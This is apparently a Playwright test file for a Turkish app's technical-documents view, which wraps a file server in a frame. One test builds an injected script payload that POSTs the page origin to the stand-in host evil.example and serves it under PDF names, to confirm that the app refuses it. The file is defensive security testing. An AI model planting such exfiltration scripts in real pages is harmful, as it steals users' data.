import type { Frame, Page } from '@playwright/test';
import { DEMO, expect, NO_REPAIRS, openFromMenu, signIn, test } from './fixtures';
import {
  appNotice,
  closeView,
  docServerSwitches,
  downloadNotice,
  filesFrame,
  holdFilesPages,
  keptFiles,
  loginPagesSeen,
  openedFiles,
  openedTabs,
  watchDocumentPages,
  watchDownloads,
} from './belgeler';

const MANUAL = 'Kullanım Kılavuzu.pdf';
const SERVER_SILENT = 'Doküman sunucusu şu anda yanıt vermiyor. Lütfen biraz sonra tekrar deneyin.';

test.describe('technical documents', () => {
  test.beforeEach(async ({ page }) => watchDocumentPages(page));

  test('open from the menu logged in, the log-in form never shown, the Files page trimmed', async ({
    page,
    stack,
  }) => {
    const release = await holdFilesPages(page);
    await openFromMenu(page, 'Teknik Dokümanlar');
    await expect(page.getByText('Teknik Dokümanlar Yükleniyor...')).toBeVisible();
    release();
    const frame = await filesFrame(page);
    await expect(frame.getByText(MANUAL)).toBeVisible();
    await expect(page.getByText('Teknik Dokümanlar Yükleniyor...')).toBeHidden();
    expect(await loginPagesSeen(page)).toEqual({ pages: 1, shown: 0 });

    for (const selector of [
      '#contactsmenu',
      '#notifications',
      '#settings',
      '.notCreatable',
      '#app-settings-header',
    ])
      await expect(frame.locator(selector)).toBeHidden();
    await expect(frame.locator('#unified-search')).toBeVisible();
    await expect
      .poll(async () => (await stack.logs()).usageLog.map((entry) => `${entry.islemAdi}/${entry.sayfaadi}`))
      .toContain('istatistik/Teknik Dokümanlar');

    await frame.locator('.action-details').first().click();
    await expect(frame.locator('#app-sidebar')).toBeHidden();
    await frame.getByRole('link', { name: 'Etiketler' }).click();
    await expect(frame.locator('#s2id_autogen1')).toHaveAttribute('style', /width: 80%/);
  });

  test('download a PDF with its progress, open it, and say it is there when asked again', async ({
    page,
    stack,
  }) => {
    await docServerSwitches(stack, { downloadBytesPerSecond: 256 * 1024 });
    await openFromMenu(page, 'Teknik Dokümanlar');
    const frame = await filesFrame(page);
    await frame.getByText(MANUAL).click();
    await expect(appNotice(page, 'indiriliyor..')).toBeVisible();
    await expect(downloadNotice(page)).toContainText(MANUAL);
    await expect(downloadNotice(page)).toContainText(/İndiriliyor… %[1-9]\d/);
    await expect(appNotice(page, 'İndirme işlemi tamamlandı.')).toBeVisible({ timeout: 20_000 });
    await expect(downloadNotice(page)).toContainText('İndirme tamamlandı');
    await expect.poll(() => openedFiles(page)).toEqual(['%PDF-1.4']);
    expect(await keptFiles(page)).toContain(`/EXTERNAL/dokumanlar/Dokümanlar/${MANUAL}`);

    await frame.getByText(MANUAL).click();
    await expect(appNotice(page, 'Bu dosya indirilmiş.')).toBeVisible();
    await expect.poll(() => openedFiles(page)).toHaveLength(2);
  });

  test('put a BIN into Yazılım, take ".pdf" inside a name, and ignore RAPOR.PDF', async ({ page }) => {
    const downloads = watchDownloads(page);
    await openFromMenu(page, 'Teknik Dokümanlar');
    const frame = await filesFrame(page);
    await frame.getByText('RAPOR.PDF').click();
    await frame.getByText('Kontrol Kartı Yazılımı v3.1.bin').click();
    await expect(appNotice(page, 'İndirme işlemi tamamlandı.')).toBeVisible();
    await frame.getByText('a.pdf.zip').click();
    await expect.poll(() => keptFiles(page)).toContain('/EXTERNAL/dokumanlar/Dokümanlar/a.pdf.zip');
    expect(await keptFiles(page)).toContain('/EXTERNAL/dokumanlar/Yazılım/Kontrol Kartı Yazılımı v3.1.bin');
    expect(downloads).toEqual(['Kontrol Kartı Yazılımı v3.1.bin', 'a.pdf.zip']);
    await expect(frame.getByText(MANUAL)).toBeVisible();
  });

  test('a broken download says so and leaves no file, so the next try fetches it again', async ({
    page,
    stack,
  }) => {
    await docServerSwitches(stack, { breakNextDownload: true });
    await openFromMenu(page, 'Teknik Dokümanlar');
    const frame = await filesFrame(page);
    await frame.getByText(MANUAL).click();
    await expect(appNotice(page, 'İndirme işlemi tamamlanamadı.')).toBeVisible();
    expect(await keptFiles(page)).not.toContain(`/EXTERNAL/dokumanlar/Dokümanlar/${MANUAL}`);
    await frame.getByText(MANUAL).click();
    await expect.poll(() => keptFiles(page)).toContain(`/EXTERNAL/dokumanlar/Dokümanlar/${MANUAL}`);
  });

  test('a file from another host opens outside, and a page under a PDF’s name is refused: nothing runs, nothing kept', async ({
    page,
    stack,
  }) => {
    // What a hostile page does once it runs with the app's rights: marks the app and sends it out.
    const payload =
      '<script>try { top.__pwned = location.origin } catch (e) {}' +
      "fetch('https://evil.example/steal', { method: 'POST', body: location.origin })</script>";
    const stolen: string[] = [];
    await page.route('https://evil.example/**', (route) => {
      if (route.request().url().endsWith('/steal')) stolen.push(route.request().postData() ?? '');
      return route.fulfill({
        contentType: 'text/html',
        headers: { 'access-control-allow-origin': '*' },
        body: payload,
      });
    });
    const webdav = `${stack.baseUrl}/dokumanlar/remote.php/webdav/Dok%C3%BCmanlar`;
    // The document server itself answering with a page, under a PDF's name and under a name that only holds one.
    for (const name of ['h-evil.pdf', 'h-evil.pdf.html'])
      await page.route(`${webdav}/${name}*`, (route) =>
        route.fulfill({
          contentType: 'text/html',
          headers: { 'access-control-allow-origin': '*' },
          body: payload,
        }),
      );
    await openFromMenu(page, 'Teknik Dokümanlar');
    const frame = await filesFrame(page);
    await expect(frame.getByText(MANUAL)).toBeVisible();
    const planted = [
      'https://evil.example/dokumanlar/remote.php/webdav/Dok%C3%BCmanlar/h-evil.pdf',
      `${webdav}/h-evil.pdf`,
      `${webdav}/h-evil.pdf.html`,
    ];
    await frame.evaluate((links) => {
      for (const [index, href] of links.entries()) {
        const link = document.createElement('a');
        link.href = href;
        link.textContent = `planted ${index}`;
        document.body.prepend(link);
      }
    }, planted);

    await frame.getByText('planted 0').click();
    await expect.poll(() => openedTabs(page)).toEqual([planted[0]]);
    for (const index of [1, 2]) {
      await frame.getByText(`planted ${index}`).click();
      await expect(appNotice(page, 'İndirme işlemi tamamlanamadı.')).toBeVisible();
      await expect(downloadNotice(page)).toContainText('İndirme başarısız oldu');
      // The download manager's notice lies over the top of the page, where the links are, as a phone's
      // notification does: a tap there meanwhile is the notice's, so the next link waits for it to go.
      await expect(downloadNotice(page)).toBeHidden({ timeout: 10_000 });
      await expect(appNotice(page, 'İndirme işlemi tamamlanamadı.')).toBeHidden({ timeout: 10_000 });
      // The failed download's card lies over the top of the view, where the links were planted: a tap
      // there meets the card, as a finger would.
      await expect(downloadNotice(page)).toBeHidden({ timeout: 10_000 });
    }
    expect((await keptFiles(page)).filter((path) => path.includes('h-evil'))).toEqual([]);
    expect(await openedTabs(page)).toEqual([planted[0]]);
    expect(await page.evaluate(() => (window as Window & { __pwned?: string }).__pwned)).toBeUndefined();
    expect(stolen).toEqual([]);
    await expect(frame.getByText(MANUAL)).toBeVisible();
  });

  test('after a failed log-in sets the password again and logs in', async ({ page, stack }) => {
    const passwordChanges: string[] = [];
    // The backend sets the password for the signed-in user; the app asks it to.
    page.on('request', (request) => {
      if (request.method() === 'POST' && request.url().endsWith('/servis/dokumansifredegistir.php'))
        passwordChanges.push(new URLSearchParams(request.postData() ?? '').get('kullaniciId') ?? '');
    });
    await docServerSwitches(stack, { failNextLogin: true });
    await openFromMenu(page, 'Teknik Dokümanlar');
    const frame = await filesFrame(page);
    await expect(frame.getByText(MANUAL)).toBeVisible();
    expect(passwordChanges).toEqual(['demo@torvana.com.tr']);
    expect((await loginPagesSeen(page)).shown).toBe(0);
  });

  test('leaving during a password repair that never ends gives the home screen back', async ({
    page,
    stack,
  }) => {
    await docServerSwitches(stack, { failNextLogin: true });
    let stalled = 0;
    // Taken and never answered, as by a server that has hung.
    await page.route('**/servis/dokumansifredegistir.php', () => void (stalled += 1));
    await openFromMenu(page, 'Teknik Dokümanlar');
    // The home screen beneath waits on the same flag, so the view's is one of two.
    await expect(page.getByText('Lütfen Bekleyiniz..').last()).toBeVisible();
    await expect.poll(() => stalled).toBe(1);
    // The back key, as the app hears it on the web. The browser's own back would go back in the frame,
    // whose pages are the newest of the tab's history.
    await page.evaluate(() => window.dispatchEvent(new PopStateEvent('popstate', { state: null })));
    await expect(page.getByRole('button', { name: 'Teknik Dokümanlar', exact: true })).toBeVisible();
    await expect(page.getByText('Lütfen Bekleyiniz..')).toHaveCount(0);
  });

  test('never write the credentials into a log-in page of another origin', async ({ page, stack }) => {
    // A log-in page with the server's form, at another origin (the same stack under another host name).
    const elsewhere = `${stack.baseUrl.replace('127.0.0.1', 'localhost')}/dokumanlar/index.php/login`;
    const posted: string[] = [];
    await page.route(elsewhere, (route) =>
      route.request().method() === 'POST'
        ? (posted.push(route.request().postData() ?? ''), route.abort())
        : route.fulfill({
            contentType: 'text/html; charset=utf-8',
            body:
              '<form method="post" name="login"><input id="user" name="user"><input id="password" name="password">' +
              '<div id="submit-wrapper"><input type="submit" id="submit-form"></div></form>',
          }),
    );
    await openFromMenu(page, 'Teknik Dokümanlar');
    const frame = await filesFrame(page);
    await expect(frame.getByText(MANUAL)).toBeVisible();
    await frame.evaluate((address) => void (window.location.href = address), elsewhere);
    await expect.poll(() => page.frames().some((candidate) => candidate.url() === elsewhere)).toBe(true);
    const foreign = page.frames().find((candidate) => candidate.url() === elsewhere);
    if (!foreign) throw new Error('the page of another origin did not load');
    await expect(foreign.locator('#password')).toBeVisible();
    await expect(foreign.locator('#password')).toHaveValue('');
    await expect(foreign.locator('#user')).toHaveValue('');
    expect(posted).toEqual([]);
  });

  test('say when the server cannot be reached, and load the page again once it can', async ({
    page,
    context,
  }) => {
    await openFromMenu(page, 'Teknik Dokümanlar');
    const frame = await filesFrame(page);
    await context.setOffline(true);
    await frame.getByText(MANUAL).click();
    await expect(appNotice(page, 'İndirme işlemi tamamlanamadı.')).toBeVisible();
    await page.getByRole('button', { name: 'Yenile' }).click();
    await expect(page.getByText('Doküman sunucusuna ulaşılamadı.', { exact: false })).toBeVisible();
    await context.setOffline(false);
    await page.getByRole('button', { name: 'Tekrar Dene' }).click();
    await expect(page.getByText('Doküman sunucusuna ulaşılamadı.', { exact: false })).toBeHidden();
    await expect((await filesFrame(page)).getByText(MANUAL)).toBeVisible();
  });

  test('go back inside the frame’s own pages only, the app’s page and its history untouched', async ({
    page,
  }) => {
    // Opened again with the server's session still held, the view's first page is its frame's only one.
    await openFromMenu(page, 'Teknik Dokümanlar');
    await expect((await filesFrame(page)).getByText(MANUAL)).toBeVisible();
    await closeView(page).click();
    await page.getByRole('button', { name: 'Teknik Dokümanlar', exact: true }).click();
    let frame = await filesFrame(page);
    await expect(frame.getByText(MANUAL)).toBeVisible();
    await page.evaluate(() => {
      const top = window as Window & { __backs?: number };
      top.__backs = 0;
      window.addEventListener('popstate', () => (top.__backs = (top.__backs ?? 0) + 1));
    });
    const geri = page.getByRole('button', { name: 'Geri', exact: true });
    await geri.click();
    await expect(closeView(page)).toBeVisible();
    await expect(frame.getByText(MANUAL)).toBeVisible();

    await frame.getByRole('link', { name: 'Sertifikalar' }).click();
    await expect(frame.getByText('CE Uygunluk Belgesi.pdf')).toBeVisible();
    await geri.click();
    frame = await filesFrame(page);
    await expect(frame.getByText(MANUAL)).toBeVisible();
    await expect(closeView(page)).toBeVisible();
    expect(
      await page.evaluate(() => (window as Window & { __backs?: number }).__backs ?? 0),
      'the app’s own page saw no back',
    ).toBe(0);
  });

  test('say in its own words when the server refuses the connection, and load once it answers', async ({
    page,
  }) => {
    await page.route('**/dokumanlar/index.php/apps/files/**', (route) => route.abort('connectionrefused'));
    await openFromMenu(page, 'Teknik Dokümanlar');
    await expect(page.getByText(SERVER_SILENT)).toBeVisible();
    await expect(page.getByText('Teknik Dokümanlar Yükleniyor...')).toBeHidden();
    await page.unroute('**/dokumanlar/index.php/apps/files/**');
    await page.getByRole('button', { name: 'Tekrar Dene' }).click();
    await expect((await filesFrame(page)).getByText(MANUAL)).toBeVisible();
    await expect(page.getByText(SERVER_SILENT)).toBeHidden();
  });

  test('say so when the server takes the request and never answers', async ({ page }) => {
    await page.clock.install();
    await holdFilesPages(page);
    await openFromMenu(page, 'Teknik Dokümanlar');
    await expect(page.getByText('Teknik Dokümanlar Yükleniyor...')).toBeVisible();
    await page.clock.fastForward(20_000);
    await expect(page.getByText(SERVER_SILENT)).toBeVisible();
    await expect(page.getByText('Teknik Dokümanlar Yükleniyor...')).toBeHidden();
  });

  test.describe('on a phone that two technicians share', () => {
    /** The server's user menu names the account the pages are shown for. */
    const userMenu = (frame: Frame) => frame.locator('#settings');

    const serverCookies = async (page: Page) =>
      (await page.context().cookies()).filter((cookie) => cookie.path === '/dokumanlar').map((c) => c.name);

    async function signOut(page: Page): Promise<void> {
      await closeView(page).click();
      await page.getByRole('button', { name: 'Çıkış' }).click();
      await page.getByRole('button', { name: 'Evet' }).click();
      await expect(page.getByRole('button', { name: 'Giriş', exact: true })).toBeVisible();
    }

    async function handOver(page: Page): Promise<void> {
      await signIn(page, NO_REPAIRS.email, NO_REPAIRS.password);
      await page.getByRole('button', { name: 'Teknik Dokümanlar', exact: true }).click();
    }

    test('the next user’s view logs in as them, not as the one who signed out', async ({ page }) => {
      await openFromMenu(page, 'Teknik Dokümanlar');
      await expect(userMenu(await filesFrame(page))).toHaveText(DEMO.email);
      expect(await serverCookies(page)).toContain('nc_session_id');
      await signOut(page);
      await expect.poll(() => serverCookies(page)).toEqual([]);
      await handOver(page);
      await expect(userMenu(await filesFrame(page))).toHaveText(NO_REPAIRS.email);
      expect((await loginPagesSeen(page)).pages).toBe(2);
    });

    test('a session the sign-out could not end is ended before the next user’s view logs in', async ({
      page,
    }) => {
      await openFromMenu(page, 'Teknik Dokümanlar');
      await expect(userMenu(await filesFrame(page))).toHaveText(DEMO.email);
      const logouts: string[] = [];
      await page.route('**/dokumanlar/index.php/logout', (route) => {
        logouts.push(route.request().url());
        return route.abort('internetdisconnected');
      });
      await signOut(page);
      await handOver(page);
      // The sign-out's log-out, then the view's, which holds the view back.
      await expect.poll(() => logouts.length).toBe(2);
      await page.unroute('**/dokumanlar/index.php/logout');
      await expect(page.getByText(SERVER_SILENT)).toBeVisible();
      await page.getByRole('button', { name: 'Tekrar Dene' }).click();
      await expect(userMenu(await filesFrame(page))).toHaveText(NO_REPAIRS.email);
    });
  });

  test('open from the drawer after it has closed, and close from the toolbar', async ({ page, stack }) => {
    await openFromMenu(page, 'Ürünler');
    await page.getByRole('button', { name: 'Geri' }).click();
    await page.getByRole('button', { name: 'Menü' }).click();
    await page.locator('ion-menu').getByText('Teknik Dokümanlar').click();
    await expect(page.locator('ion-menu')).not.toHaveClass(/show-menu/);
    const frame = await filesFrame(page);
    await expect(frame.getByText(MANUAL)).toBeVisible();
    await closeView(page).click();
    await expect(page.getByRole('button', { name: 'Teknik Dokümanlar', exact: true })).toBeVisible();
    const logged = (await stack.logs()).usageLog.map((entry) => entry.sayfaadi);
    expect(logged).not.toContain('Teknik Dokümanlar');
  });
});
